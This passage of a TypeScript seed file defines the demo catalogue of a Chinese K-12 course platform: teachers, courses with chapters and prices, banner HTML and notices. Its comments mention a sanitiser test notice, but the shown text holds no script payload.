// The demo catalogue: what a fresh service shows. The image script draws the covers, banners and
// avatars named here, so every picture path below has a committed file under server/catalogue/images.

export const IMAGE_PREFIX = '/files/catalogue'

/**
 * The key goes into the path as it stands, so coverPath('g8-math-function') gives
 * '/files/catalogue/covers/g8-math-function.webp'. Nothing is escaped, so keys should keep to
 * lower-case letters, digits and hyphens; renaming a key also means renaming its picture.
 */
export const coverPath = (key: string) => `${IMAGE_PREFIX}/covers/${key}.webp`
export const bannerPath = (key: string) => `${IMAGE_PREFIX}/banners/${key}.webp`
export const avatarPath = (key: string) => `${IMAGE_PREFIX}/avatars/${key}.webp`
/**
 * Called while BANNERS and NOTICES are being built, because their HTML embeds the result. It
 * therefore has to stand above both lists, or loading the module would fail on a const that is not
 * yet initialised.
 */
export const articlePath = (key: string) => `${IMAGE_PREFIX}/articles/${key}.webp`

/**
 * 86,400,000 ms. Day counts in the seeds are offsets from the moment of seeding, so daysAgo: 40
 * stands for 3,456,000,000 ms. That no longer fits a signed 32-bit integer, so such products must
 * stay clear of bitwise operators.
 */
export const DAY_MS = 24 * 60 * 60 * 1000

type StageCode = 'primary' | 'junior' | 'senior'

/** Course categories of every grade, by stage; the last grade of a stage prepares for the exam. */
export function categoriesOf(stage: StageCode, lastGradeOfStage: boolean): string[] {
  // The primary list ignores lastGradeOfStage, so 六年级 gets the same three categories as 一年级.
  if (stage === 'primary') return ['同步课堂', '思维拓展', '阅读写作']
  // Only the third name depends on the flag: 初三 gets 中考冲刺 where 初一 and 初二 get 期末复习. A course in
  // COURSES has to use a name from its own grade's list, so 中考冲刺 on a 初二 course would match no
  // category.
  if (stage === 'junior') return lastGradeOfStage ? ['同步精讲', '专题突破', '中考冲刺'] : ['同步精讲', '专题突破', '期末复习']
  // Senior has no test of its own, being the last member of StageCode; a fourth stage would fall
  // through to here and get these lists without a compile error. The last grade changes two names:
  // 一轮复习 replaces 同步精讲, and 高考冲刺 replaces 期末复习.
  return lastGradeOfStage ? ['一轮复习', '专题突破', '高考冲刺'] : ['同步精讲', '专题突破', '期末复习']
}

export interface Teacher {
  key: string
  /**
   * Also quoted in prose: banner and notice texts spell out some teachers' names by hand, so a
   * change here has to be repeated there.
   */
  name: string
  intro: string
  /** Avatar ground colour. */
  color: string
}

/**
 * The Record<string, Teacher> annotation checks each entry's shape but forgets the exact names, so
 * keyof typeof TEACHERS is no narrower than string. A misspelt teacher in COURSES therefore
 * compiles, and only shows when the lookup yields undefined.
 */
export const TEACHERS: Record<string, Teacher> = {
  wang: {
    key: 'teacher-wang',
    name: '王思远',
    color: '#2563eb',
    intro: '北京师范大学数学系硕士，十二年初中数学教学经验，所带班级中考数学平均分连续五年位居区县前列。讲课条理清晰，擅长把难题拆成小步骤。',
  },
  li: {
    key: 'teacher-li',
    name: '李静怡',
    color: '#db2777',
    intro: '英语语言文学硕士，持有剑桥英语教师资格证书，十年一线教学经验。擅长情境教学与语法体系梳理，课堂轻松有趣。',
  },
  chen: {
    key: 'teacher-chen',
    name: '陈卓然',
    color: '#0891b2',
    intro: '物理学硕士，省级优秀青年教师，全国中学物理实验创新大赛一等奖获得者。善用生活中的小实验讲透抽象概念。',
  },
  zhang: {
    key: 'teacher-zhang',
    name: '张明轩',
    color: '#b45309',
    intro: '汉语言文学专业，市级语文学科带头人，主编多本古诗文阅读与写作教辅。注重阅读方法与表达能力的培养。',
  },
  liu: {
    key: 'teacher-liu',
    name: '刘欣悦',
    color: '#059669',
    intro: '化学教育硕士，十年中考化学命题研究经验，兼授生物。实验课演示规范、讲解细致，深受学生喜爱。',
  },
  zhao: {
    key: 'teacher-zhao',
    name: '赵子航',
    color: '#7c3aed',
    intro: '清华大学数学科学系毕业，专注高考数学压轴题研究八年，学生评价“思路清晰、讲解透彻”。',
  },
  zhou: {
    key: 'teacher-zhou',
    name: '周雅琴',
    color: '#ea580c',
    intro: '小学高级教师，从教十五年，擅长低年级拼音识字与数学思维启蒙，用游戏和故事带孩子爱上学习。',
  },
  wu: {
    key: 'teacher-wu',
    name: '吴浩然',
    color: '#0d9488',
    intro: '地理科学专业，全国青年教师教学竞赛一等奖获得者，兼授小学科学。课堂上常用地图、模型和视频带学生“看”世界。',
  },
}

/** A chapter; its length is the length of the video it plays. */
export interface ChapterSeed {
  title: string
}

/**
 * Other seeds refer to a course by its key: GROUP_ACTIVITIES and DEMO_ENTITLEMENTS both hold
 * courseKey strings. Keys must therefore be unique, and changing one means changing those
 * references and the cover file too.
 */
export interface CourseSeed {
  /** Names the cover file. */
  key: string
  /**
   * Banner and notice texts quote course names inside 《》, so a new name has to be carried into
   * that prose by hand; nothing ties the two together.
   */
  name: string
  /**
   * A display name from 一年级 to 高三. Course names sometimes say 八年级, but in this field the same
   * grade is written 初二, and the two spellings would count as different grades.
   */
  grade: string
  subject: string
  category: string
  /**
   * The short name used as a key in TEACHERS, such as 'wang', not the Teacher.key 'teacher-wang'.
   */
  teacher: keyof typeof TEACHERS
  /** Absent: the course predates access modes and opens by code only. */
  accessModes?: 'code' | 'points' | 'code,points'
  /**
   * Charged in points and kept whole, because the answers declare price as an integer. In COURSES
   * it is above zero exactly when accessModes includes 'points', so adding 'points' to a course
   * means giving it a price as well.
   */
  price: number
  /**
   * Absent means no. The served card declares isHot and isTrial as text, so these booleans are not
   * yet in the form the screens receive.
   */
  hot?: boolean
  /**
   * Marks a course opened by trial card. Those in COURSES all have accessModes 'code', a price of
   * 0 and three chapters, and their requirement tells the student to use the card.
   */
  trial?: boolean
  /**
   * Absent means on sale. One old course sets it, so the data holds a case that a filter on shelf
   * status has to leave out.
   */
  offShelf?: boolean
  /** How long before the seed the course went on sale. */
  daysAgo: number
  recommendRate: string
  intro: string
  /**
   * Separate demands are joined by the full-width semicolon ；, with none at the end, so splitting
   * on that character gives a list without an empty last item.
   */
  requirement: string
  /**
   * Array order is lesson order, since a ChapterSeed has neither key nor number. Inserting one in
   * the middle shifts the later lessons along.
   */
  chapters: ChapterSeed[]
}

/**
 * Every chapter is built through here, so a field that all chapters share can be added in one
 * place and not in each course's list.
 */
const ch = (title: string): ChapterSeed => ({ title })

/**
 * Keys begin with the grade: g1 to g9 run from 一年级 to 初三 and s1 to s3 from 高一 to 高三, so g8 is 初二.
 * Courses with 'code,points' say in their requirement that a code must be entered after purchase,
 * so paying is not the last step for them. Before removing a course, look for its key in
 * GROUP_ACTIVITIES and DEMO_ENTITLEMENTS.
 */
export const COURSES: CourseSeed[] = [
  {
    key: 'g8-math-function',
    name: '一次函数与几何综合精讲',
    grade: '初二',
    subject: '数学',
    category: '同步精讲',
    teacher: 'wang',
    accessModes: 'code',
    price: 0,
    hot: true,
    daysAgo: 40,
    recommendRate: '98%',
    intro: '紧扣八年级下册教材，从函数的概念讲起，逐步深入一次函数的图像、性质与应用，最后攻克函数与几何结合的综合题。每节课配套例题精讲和课后练习。',
    requirement: '已学完七年级数学；准备笔记本和草稿纸；每节课后完成配套练习',
    chapters: [
      ch('函数的概念与表示方法'),
      ch('正比例函数的图像与性质'),
      ch('一次函数的图像与性质'),
      ch('待定系数法求函数解析式'),
      ch('一次函数与方程、不等式'),
      ch('一次函数的实际应用'),
      ch('函数与几何综合压轴题'),
    ],
  },
  {
    key: 'g8-math-congruence',
    name: '全等三角形专题突破',
    grade: '初二',
    subject: '数学',
    category: '专题突破',
    teacher: 'wang',
    accessModes: 'points',
    price: 199,
    daysAgo: 25,
    recommendRate: '96%',
    intro: '全等三角形是初中几何证明的基础。本专题系统梳理五种判定方法，精讲倍长中线、截长补短、手拉手等常考模型，帮你建立几何证明的思路。',
    requirement: '掌握三角形的基本性质；准备直尺、圆规和量角器',
    chapters: [
      ch('全等三角形的判定方法'),
      ch('角平分线的性质与应用'),
      ch('倍长中线模型'),
      ch('截长补短模型'),
      ch('手拉手模型'),
      ch('专题综合训练'),
    ],
  },
  {
    key: 'g8-physics-force',
    name: '八年级物理·力与运动',
    grade: '初二',
    subject: '物理',
    category: '同步精讲',
    teacher: 'chen',
    accessModes: 'code,points',
    price: 299,
    hot: true,
    daysAgo: 30,
    recommendRate: '97%',
    intro: '通过弹簧、小车、斜面等一个个小实验，带你理解力的作用效果、重力、弹力和摩擦力，掌握牛顿第一定律与二力平衡，打好力学基础。',
    requirement: '购买后需输入激活码完成开通；建议配合教材同步学习；课后动手完成家庭小实验',
    chapters: [
      ch('力的概念与作用效果'),
      ch('弹力与弹簧测力计'),
      ch('重力的大小与方向'),
      ch('牛顿第一定律与惯性'),
      ch('二力平衡'),
      ch('摩擦力的影响因素'),
      ch('力与运动综合应用'),
    ],
  },
  {
    key: 'g8-physics-light',
    name: '光的折射趣味实验',
    grade: '初二',
    subject: '物理',
    category: '同步精讲',
    teacher: 'chen',
    accessModes: 'code',
    price: 0,
    trial: true,
    daysAgo: 12,
    recommendRate: '95%',
    intro: '筷子插进水里为什么看起来“折断”了？放大镜为什么能把字变大？三节短小的实验课，带你走进光的折射与透镜的世界。',
    requirement: '使用试听卡激活后观看；准备一杯清水和一根筷子',
    chapters: [ch('筷子为什么“折断”了'), ch('凸透镜成像规律'), ch('生活中的透镜')],
  },
  {
    key: 'g8-english-grammar',
    name: '初二英语语法全解',
    grade: '初二',
    subject: '英语',
    category: '同步精讲',
    teacher: 'li',
    accessModes: 'points',
    price: 159,
    daysAgo: 18,
    recommendRate: '94%',
    intro: '覆盖八年级全部核心语法：时态、比较级、情态动词与宾语从句。每个语法点配有口诀、例句和易错题辨析，让语法不再枯燥。',
    requirement: '掌握七年级基础词汇；每节课后完成语法小测',
    chapters: [
      ch('一般过去时与过去进行时'),
      ch('现在完成时的用法'),
      ch('形容词和副词的比较级'),
      ch('情态动词精讲'),
      ch('宾语从句入门'),
      ch('语法综合测评'),
    ],
  },
  {
    key: 'g8-chinese-poetry',
    name: '古诗文阅读与鉴赏',
    grade: '初二',
    subject: '语文',
    category: '同步精讲',
    teacher: 'zhang',
    price: 0,
    daysAgo: 60,
    recommendRate: '96%',
    intro: '精读八年级课内重点文言文与古诗词，梳理常见实词、虚词与句式，总结诗歌鉴赏的答题模板，课内课外一起提升。',
    requirement: '提前预习课文并圈出不懂的字词；准备古诗文积累本',
    chapters: [
      ch('文言实词与虚词'),
      ch('《桃花源记》精读'),
      ch('《岳阳楼记》精读'),
      ch('唐诗五首赏析'),
      ch('诗歌鉴赏答题技巧'),
    ],
  },
  {
    key: 'g8-biology-health',
    name: '人体健康小课堂',
    grade: '初二',
    subject: '生物',
    category: '同步精讲',
    teacher: 'liu',
    accessModes: 'code',
    price: 0,
    trial: true,
    daysAgo: 8,
    recommendRate: '93%',
    intro: '食物在身体里走过了怎样的旅程？血液怎样流遍全身？三节试听课带你认识人体的奥秘，学会科学地照顾自己。',
    requirement: '使用试听卡激活后观看',
    chapters: [ch('认识人体的消化系统'), ch('血液循环的奥秘'), ch('合理膳食与健康')],
  },
  {
    key: 'g8-geography-nature',
    name: '中国的自然环境',
    grade: '初二',
    subject: '地理',
    category: '同步精讲',
    teacher: 'wu',
    accessModes: 'code',
    price: 0,
    daysAgo: 50,
    recommendRate: '95%',
    intro: '借助地形图、气候图和大量实景视频，系统学习中国的地形地势、气候特征、主要河流和自然资源，读懂祖国的山川大地。',
    requirement: '准备一本中国地图册；课后完成填图练习',
    chapters: [
      ch('中国的地形与地势'),
      ch('中国的气候特征'),
      ch('中国的主要河流'),
      ch('长江与黄河'),
      ch('自然资源概况'),
    ],
  },
  {
    key: 'g8-math-final',
    name: '八年级数学期末冲刺',
    grade: '初二',
    subject: '数学',
    category: '期末复习',
    teacher: 'wang',
    accessModes: 'code,points',
    price: 249,
    hot: true,
    daysAgo: 5,
    recommendRate: '99%',
    intro: '期末前的系统复习课：梳理二次根式、勾股定理、平行四边形、一次函数和数据分析五大板块的易错点，最后一节精讲期末模拟卷。',
    requirement: '购买后需输入激活码完成开通；学完八年级下册全部内容；准备近期的错题本',
    chapters: [
      ch('二次根式易错题精讲'),
      ch('勾股定理综合应用'),
      ch('平行四边形的证明'),
      ch('一次函数压轴题'),
      ch('数据的分析'),
      ch('期末模拟卷讲评'),
    ],
  },
  {
    key: 'g8-math-pythagoras-old',
    name: '勾股定理同步课（旧版）',
    grade: '初二',
    subject: '数学',
    category: '同步精讲',
    teacher: 'wang',
    accessModes: 'code',
    price: 0,
    offShelf: true,
    daysAgo: 400,
    recommendRate: '90%',
    intro: '旧版同步课程，已由新版课程替代。',
    requirement: '',
    chapters: [ch('勾股定理'), ch('勾股定理的逆定理')],
  },
  {
    key: 'g7-math-rational',
    name: '有理数与整式运算',
    grade: '初一',
    subject: '数学',
    category: '同步精讲',
    teacher: 'wang',
    accessModes: 'code',
    price: 0,
    hot: true,
    daysAgo: 70,
    recommendRate: '97%',
    intro: '小升初后的第一门数学课：从正数和负数讲起，掌握有理数的四则运算与乘方，再到整式的加减，帮你平稳度过初中数学的起步阶段。',
    requirement: '熟练掌握小学四则运算；每节课后完成计算小练习',
    chapters: [
      ch('正数和负数'),
      ch('有理数的加减法'),
      ch('有理数的乘除与乘方'),
      ch('整式的概念'),
      ch('整式的加减'),
    ],
  },
  {
    key: 'g7-english-phonics',
    name: '音标与核心词汇',
    grade: '初一',
    subject: '英语',
    category: '同步精讲',
    teacher: 'li',
    accessModes: 'code',
    price: 0,
    trial: true,
    daysAgo: 20,
    recommendRate: '95%',
    intro: '48 个国际音标分组速记，配合七年级高频词汇带读，三节课让你看到单词就会读、听到发音就会写。',
    requirement: '使用试听卡激活后观看；跟读时请大声读出来',
    chapters: [ch('元音音标速记'), ch('辅音音标速记'), ch('七年级高频词汇')],
  },
  {
    key: 'g7-chinese-writing',
    name: '记叙文写作提升',
    grade: '初一',
    subject: '语文',
    category: '专题突破',
    teacher: 'zhang',
    accessModes: 'points',
    price: 129,
    daysAgo: 33,
    recommendRate: '96%',
    intro: '从审题立意、选材组材到细节描写，五节课带你写出有真情实感的记叙文，每节课附学生习作升格示范。',
    requirement: '每节课后完成一篇片段练习；准备一个写作素材本',
    chapters: [
      ch('审题与立意'),
      ch('选材的技巧'),
      ch('细节描写'),
      ch('开头与结尾'),
      ch('佳作点评'),
    ],
  },
  {
    key: 'g7-history-ancient',
    name: '中国古代史精讲',
    grade: '初一',
    subject: '历史',
    category: '同步精讲',
    teacher: 'zhang',
    accessModes: 'code',
    price: 0,
    daysAgo: 90,
    recommendRate: '94%',
    intro: '以时间为线索，串联从远古人类到三国两晋南北朝的重要事件与人物，用时间轴和思维导图帮你把历史“串”起来。',
    requirement: '准备一张大事年表；课后完成时间轴填空',
    chapters: [
      ch('远古时期的人类活动'),
      ch('夏商周的更替'),
      ch('秦统一中国'),
      ch('两汉的兴衰'),
      ch('三国两晋南北朝'),
    ],
  },
  {
    key: 'g9-chemistry-lab',
    name: '中考化学必考实验',
    grade: '初三',
    subject: '化学',
    category: '中考冲刺',
    teacher: 'liu',
    accessModes: 'code,points',
    price: 299,
    hot: true,
    daysAgo: 15,
    recommendRate: '98%',
    intro: '中考化学实验题分值高、易失分。本课程逐一演示氧气、二氧化碳的制取，金属与酸碱的反应，粗盐提纯等必考实验，总结实验探究题的答题策略。',
    requirement: '购买后需输入激活码完成开通；学完九年级上册化学；准备实验记录本',
    chapters: [
      ch('氧气的制取与性质'),
      ch('二氧化碳的制取'),
      ch('金属的化学性质'),
      ch('酸碱中和反应'),
      ch('粗盐提纯'),
      ch('实验探究题解题策略'),
    ],
  },
  {
    key: 'g9-math-quadratic',
    name: '二次函数压轴题突破',
    grade: '初三',
    subject: '数学',
    category: '专题突破',
    teacher: 'wang',
    accessModes: 'points',
    price: 259,
    daysAgo: 22,
    recommendRate: '97%',
    intro: '中考数学压轴题的常客：二次函数。本专题从图像与系数的关系出发，精讲面积最值、存在性和动点三类压轴题，给出清晰的解题步骤。',
    requirement: '掌握二次函数的基本性质；每节课后独立完成两道压轴题',
    chapters: [
      ch('二次函数图像与系数'),
      ch('面积最值问题'),
      ch('存在性问题'),
      ch('动点问题'),
      ch('压轴题综合演练'),
    ],
  },
  {
    key: 'g9-physics-circuit',
    name: '电学综合入门',
    grade: '初三',
    subject: '物理',
    category: '同步精讲',
    teacher: 'chen',
    accessModes: 'code',
    price: 0,
    trial: true,
    daysAgo: 10,
    recommendRate: '94%',
    intro: '电流、电压、电阻到底是什么？三节试听课用水流类比讲清电学三大量，推导欧姆定律，初识电功率。',
    requirement: '使用试听卡激活后观看',
    chapters: [ch('电流与电压'), ch('欧姆定律'), ch('电功率初识')],
  },
  {
    key: 'g9-english-speaking',
    name: '中考英语听说特训',
    grade: '初三',
    subject: '英语',
    category: '中考冲刺',
    teacher: 'li',
    accessModes: 'code',
    price: 0,
    daysAgo: 45,
    recommendRate: '95%',
    intro: '针对中考英语听说考试的四大题型：听力理解、朗读短文、情景问答和话题简述，逐一讲解评分标准与应答技巧，配套模拟训练。',
    requirement: '准备耳机；每天坚持十五分钟跟读练习',
    chapters: [
      ch('听力题型解析'),
      ch('朗读短文技巧'),
      ch('情景问答'),
      ch('话题简述'),
      ch('听说模拟训练'),
    ],
  },
  {
    key: 'g1-chinese-pinyin',
    name: '拼音启蒙乐园',
    grade: '一年级',
    subject: '语文',
    category: '同步课堂',
    teacher: 'zhou',
    accessModes: 'code',
    price: 0,
    trial: true,
    daysAgo: 14,
    recommendRate: '97%',
    intro: '用儿歌、口诀和拼读小游戏，陪孩子认识单韵母和声母，轻松迈出识字阅读的第一步。',
    requirement: '使用试听卡激活后观看；建议家长陪同学习',
    chapters: [ch('单韵母 a o e'), ch('声母 b p m f'), ch('拼读小游戏')],
  },
  {
    key: 'g3-math-multiply',
    name: '乘除法巧算',
    grade: '三年级',
    subject: '数学',
    category: '思维拓展',
    teacher: 'zhou',
    accessModes: 'points',
    price: 99,
    daysAgo: 28,
    recommendRate: '96%',
    intro: '从乘法口诀的妙用讲到两位数乘一位数、有余数的除法，再教几招巧算速算的小窍门，让孩子算得又快又准。',
    requirement: '熟背乘法口诀；建议家长陪同完成课后练习',
    chapters: [
      ch('乘法口诀的妙用'),
      ch('两位数乘一位数'),
      ch('除法的意义'),
      ch('有余数的除法'),
      ch('巧算与速算'),
    ],
  },
  {
    key: 'g4-english-phonics',
    name: '自然拼读入门',
    grade: '四年级',
    subject: '英语',
    category: '同步课堂',
    teacher: 'li',
    accessModes: 'points',
    price: 129,
    hot: true,
    daysAgo: 35,
    recommendRate: '98%',
    intro: '掌握字母与发音的对应规律，学会见词能读、听音能写。每节课配有绘本阅读练习，培养英语阅读兴趣。',
    requirement: '认识 26 个英文字母；每天跟读十分钟',
    chapters: [
      ch('字母发音规律'),
      ch('短元音'),
      ch('长元音与不发音的 e'),
      ch('字母组合'),
      ch('绘本阅读练习'),
    ],
  },
  {
    key: 'g5-science-matter',
    name: '身边的物质科学',
    grade: '五年级',
    subject: '科学',
    category: '同步课堂',
    teacher: 'wu',
    accessModes: 'code',
    price: 0,
    daysAgo: 55,
    recommendRate: '95%',
    intro: '冰为什么会化成水？糖放进水里去哪儿了？四节科学课用家里就能做的小实验，带孩子探究物质的三态、溶解、热传递和简单电路。',
    requirement: '准备透明杯子、食盐、白糖和一节电池；实验时注意安全',
    chapters: [ch('物质的三态'), ch('溶解的秘密'), ch('热的传递'), ch('简单电路')],
  },
  {
    key: 'g6-math-bridge',
    name: '小升初数学衔接',
    grade: '六年级',
    subject: '数学',
    category: '思维拓展',
    teacher: 'zhou',
    accessModes: 'code,points',
    price: 199,
    daysAgo: 3,
    recommendRate: '97%',
    intro: '梳理小学数学重点：分数与百分数、比和比例、圆，精讲行程与工程两类应用题，最后一节精讲小升初真题，为初中数学打好基础。',
    requirement: '购买后需输入激活码完成开通；学完六年级上册数学',
    chapters: [
      ch('分数与百分数'),
      ch('比和比例'),
      ch('圆的周长与面积'),
      ch('行程问题'),
      ch('工程问题'),
      ch('小升初真题精讲'),
    ],
  },
  {
    key: 's1-math-function',
    name: '函数与导数入门',
    grade: '高一',
    subject: '数学',
    category: '同步精讲',
    teacher: 'zhao',
    accessModes: 'code',
    price: 0,
    hot: true,
    daysAgo: 38,
    recommendRate: '97%',
    intro: '高中数学的主线是函数。本课程从集合与逻辑用语开始，系统讲解函数的概念与性质、指对数函数、三角函数，并提前认识导数及其应用。',
    requirement: '掌握初中二次函数；每节课后完成配套习题',
    chapters: [
      ch('集合与常用逻辑用语'),
      ch('函数的概念与性质'),
      ch('指数函数与对数函数'),
      ch('三角函数'),
      ch('导数的概念'),
      ch('导数的应用'),
    ],
  },
  {
    key: 's1-physics-newton',
    name: '运动学与牛顿定律',
    grade: '高一',
    subject: '物理',
    category: '同步精讲',
    teacher: 'chen',
    accessModes: 'points',
    price: 229,
    daysAgo: 42,
    recommendRate: '96%',
    intro: '从质点和参考系出发，掌握匀变速直线运动的规律，理解牛顿三大定律，学会用整体法与隔离法分析连接体问题。',
    requirement: '掌握初中力学基础；准备错题本',
    chapters: [
      ch('质点与参考系'),
      ch('匀变速直线运动'),
      ch('自由落体运动'),
      ch('牛顿三大定律'),
      ch('连接体问题'),
    ],
  },
  {
    key: 's2-chemistry-organic',
    name: '有机化学基础',
    grade: '高二',
    subject: '化学',
    category: '同步精讲',
    teacher: 'liu',
    accessModes: 'code',
    price: 0,
    trial: true,
    daysAgo: 6,
    recommendRate: '95%',
    intro: '有机化学为什么被称为“结构决定性质”？三节试听课带你认识有机物的结构特点、烃的性质和常见官能团。',
    requirement: '使用试听卡激活后观看',
    chapters: [ch('有机物的结构特点'), ch('烃的性质'), ch('官能团与反应类型')],
  },
  {
    key: 's2-biology-genetics',
    name: '遗传与进化',
    grade: '高二',
    subject: '生物',
    category: '同步精讲',
    teacher: 'liu',
    accessModes: 'code',
    price: 0,
    daysAgo: 48,
    recommendRate: '96%',
    intro: '系统学习孟德尔遗传定律、伴性遗传、DNA 的结构与复制、基因的表达以及生物的变异与进化，配合遗传题解题模板。',
    requirement: '学完必修一《分子与细胞》；课后完成遗传图解练习',
    chapters: [
      ch('孟德尔遗传定律'),
      ch('伴性遗传'),
      ch('DNA 的结构与复制'),
      ch('基因的表达'),
      ch('生物的变异与进化'),
    ],
  },
  {
    key: 's3-english-vocabulary',
    name: '高考英语3500词',
    grade: '高三',
    subject: '英语',
    category: '一轮复习',
    teacher: 'li',
    accessModes: 'points',
    price: 199,
    hot: true,
    daysAgo: 26,
    recommendRate: '98%',
    intro: '用词根词缀和语境记忆法，系统攻克高考大纲 3500 词，重点讲解高频动词、名词和熟词生义，在阅读中巩固词汇。',
    requirement: '每天坚持背诵；每节课后完成词汇自测',
    chapters: [
      ch('词根词缀记忆法'),
      ch('高频动词'),
      ch('高频名词'),
      ch('形容词与副词'),
      ch('熟词生义'),
      ch('阅读中的词汇'),
    ],
  },
  {
    key: 's3-math-final',
    name: '高考数学压轴题冲刺',
    grade: '高三',
    subject: '数学',
    category: '高考冲刺',
    teacher: 'zhao',
    accessModes: 'code,points',
    price: 399,
    daysAgo: 2,
    recommendRate: '99%',
    intro: '高考数学最后一公里：导数、圆锥曲线、数列与不等式、概率统计四类大题逐一突破，最后精讲近三年高考真题。',
    requirement: '购买后需输入激活码完成开通；完成高中数学一轮复习',
    chapters: [
      ch('导数压轴题'),
      ch('圆锥曲线综合'),
      ch('数列与不等式'),
      ch('概率统计大题'),
      ch('高考真题精讲'),
    ],
  },
  {
    key: 's3-chinese-essay',
    name: '高考作文提分课',
    grade: '高三',
    subject: '语文',
    category: '高考冲刺',
    teacher: 'zhang',
    price: 0,
    daysAgo: 16,
    recommendRate: '97%',
    intro: '聚焦任务驱动型作文：学会审题立意，搭建议论文结构，选好用好论据，锤炼语言，并赏析历年满分作文。',
    requirement: '每周完成一篇限时作文；准备素材积累本',
    chapters: [
      ch('任务驱动型作文审题'),
      ch('议论文结构'),
      ch('论据的选择与使用'),
      ch('语言的锤炼'),
      ch('满分作文赏析'),
    ],
  },
]

/**
 * A banner exists twice over: as a picture file named by key, into which lines and colors are
 * drawn, and as data with title and content. Changing lines or colors does not alter the committed
 * picture until it is drawn again.
 */
export interface BannerSeed {
  key: string
  title: string
  /** Two short lines drawn on the banner picture. */
  lines: [string, string]
  /** Gradient ends. */
  colors: [string, string]
  /**
   * One place each, so showing the same banner in both takes two entries, each with its own key.
   */
  position: 'home' | 'course'
  daysAgo: number
  /**
   * HTML, written mostly as template literals so that articlePath can be embedded; line breaks
   * between the backticks become part of the string. The img tags state width and height, which
   * lets a browser reserve the space before the picture loads.
   */
  content: string
}

/**
 * Each key is used by an articlePath call in BANNERS or NOTICES, so removing an entry leaves an
 * img tag without its picture. The array has no type annotation, and without the casts colors
 * would be inferred as string[], losing the guarantee of exactly two gradient ends.
 */
export const ARTICLE_IMAGES = [
  { key: 'study-plan', title: '每日学习计划', colors: ['#38bdf8', '#2563eb'] as [string, string] },
  { key: 'live-class', title: '名师直播带练', colors: ['#fb923c', '#e11d48'] as [string, string] },
  { key: 'lab-class', title: '实验课堂', colors: ['#34d399', '#0f766e'] as [string, string] },
]

/**
 * The prose repeats facts held elsewhere, and nothing checks that they agree: home-exam-sprint
 * names three 初三 courses, and course-physics-lab names one course sold for points and one trial
 * course. When a name, access mode or chapter list changes in COURSES, the text here has to
 * follow.
 */
export const BANNERS: BannerSeed[] = [
  {
    key: 'home-new-term',
    title: '新学期同步课全面上线',
    lines: ['新学期同步课上线', '小学到高中 · 名师精讲每一章'],
    colors: ['#60a5fa', '#1d4ed8'],
    position: 'home',
    daysAgo: 3,
    content: `<h3>新学期，同步课全面上线</h3>
<p>覆盖小学、初中、高中十二个年级的同步精讲课程已经全部上线。每门课程按教材章节编排，配套例题精讲和课后练习，学完一章就能练一章。</p>
<img src="${articlePath('study-plan')}" alt="每日学习计划" width="960" height="540">
<p><strong>怎么学效果最好？</strong></p>
<ol>
<li>每天固定一个时间段学习一节课，时间不长但要坚持；</li>
<li>学完立即完成配套练习，错题会自动收进错题本；</li>
<li>周末用“随机组卷”检验一周的学习成果。</li>
</ol>
<p>祝同学们新学期学习进步！</p>`,
  },
  {
    key: 'home-exam-sprint',
    title: '中考冲刺季·名师带练',
    lines: ['中考冲刺季开启', '名师带练 · 必考实验与压轴题'],
    colors: ['#fb923c', '#dc2626'],
    position: 'home',
    daysAgo: 6,
    content: `<h3>中考冲刺季，名师带你练</h3>
<p>距离中考越来越近，化学必考实验、数学二次函数压轴题、英语听说三门专项课程同步开放，帮助初三同学查漏补缺。</p>
<img src="${articlePath('live-class')}" alt="名师直播带练" width="960" height="540">
<ul>
<li>《中考化学必考实验》：逐一演示六大必考实验；</li>
<li>《二次函数压轴题突破》：面积、存在性、动点三类题型全覆盖；</li>
<li>《中考英语听说特训》：四大题型评分标准与应答技巧。</li>
</ul>
<p>部分课程支持学币购买，也可使用激活码开通。</p>`,
  },
  {
    key: 'home-invite',
    title: '邀请好友一起学',
    lines: ['邀请好友一起学', '好友注册成功，双方各得 20 学币'],
    colors: ['#a78bfa', '#6d28d9'],
    position: 'home',
    daysAgo: 10,
    content: `<h3>邀请好友一起学，双方各得学币</h3>
<p>在课程详情页点击“分享”，把课程二维码发给同学。好友扫码注册并完成首次充值后，你和好友各得 <strong>20 学币</strong>。</p>
<p>学币可以用来购买课程、参加拼团，邀请越多，奖励越多。</p>
<p style="color:#999">活动最终解释权归平台所有。</p>`,
  },
  {
    key: 'course-physics-lab',
    title: '初中物理实验课限时特惠',
    lines: ['初中物理实验课', '动手做实验，物理更好懂'],
    colors: ['#2dd4bf', '#0e7490'],
    position: 'course',
    daysAgo: 4,
    content: `<h3>初中物理实验课限时特惠</h3>
<p>陈卓然老师主讲的《八年级物理·力与运动》用一个个小实验讲透力学概念，现在可用学币直接购买。</p>
<img src="${articlePath('lab-class')}" alt="实验课堂" width="960" height="540">
<p>还没想好？先看看免费试听课《光的折射趣味实验》吧。</p>`,
  },
  {
    key: 'course-gaokao-math',
    title: '高考数学压轴题冲刺班',
    lines: ['高考数学压轴题冲刺', '四类大题 · 近三年真题精讲'],
    colors: ['#818cf8', '#4338ca'],
    position: 'course',
    daysAgo: 2,
    content: `<h3>高考数学压轴题冲刺班开课</h3>
<p>赵子航老师带你攻克导数、圆锥曲线、数列与不等式、概率统计四类大题，最后一节精讲近三年高考真题。</p>
<p>课程支持学币购买，购买后输入激活码即可开通。</p>`,
  },
]

/**
 * Unlike a banner, a notice has no key, so its title is what identifies it and titles should stay
 * distinct. HOSTILE_NOTICE_TITLE is exported so that other code can name one entry without copying
 * the string.
 */
export interface NoticeSeed {
  title: string
  /**
   * No two entries share a value, so sorting by age gives one fixed order. The draft's 0 would put
   * it first wherever drafts are not filtered out.
   */
  daysAgo: number
  content: string
  draft?: boolean
}

// Carries every kind of active content the app's sanitiser must strip; browser tests look for
// window.__probe to prove none of it ran.
export const HOSTILE_NOTICE_TITLE = '关于账号安全的温馨提示'

/**
 * Published entries run from newest to oldest, and the draft comes last in spite of its 0 days.
 * The entry titled HOSTILE_NOTICE_TITLE needs its markup left exactly as it is: the script, the
 * onload handler and the link each set window.__probe to a different value, so the value tells
 * which of them ran. The notice on 高考数学压轴题冲刺 states 5 lessons, which matches that course's
 * chapters and has to change with them.
 */
export const NOTICES: NoticeSeed[] = [
  {
    title: '寒假学习计划发布：每日练习打卡领学币',
    daysAgo: 1,
    content: `<p>亲爱的同学们：</p>
<p>寒假即将开始，平台为大家准备了“每日练习打卡”活动。活动期间每天完成一次每日练习，即可获得 <strong>2 学币</strong>，连续打卡 7 天额外奖励 10 学币。</p>
<img src="${articlePath('study-plan')}" alt="寒假学习计划" width="960" height="540">
<p>打卡入口：练习页 → 每日练习。祝大家度过一个充实的寒假！</p>`,
  },
  {
    title: '新课上线：高考数学压轴题冲刺',
    daysAgo: 2,
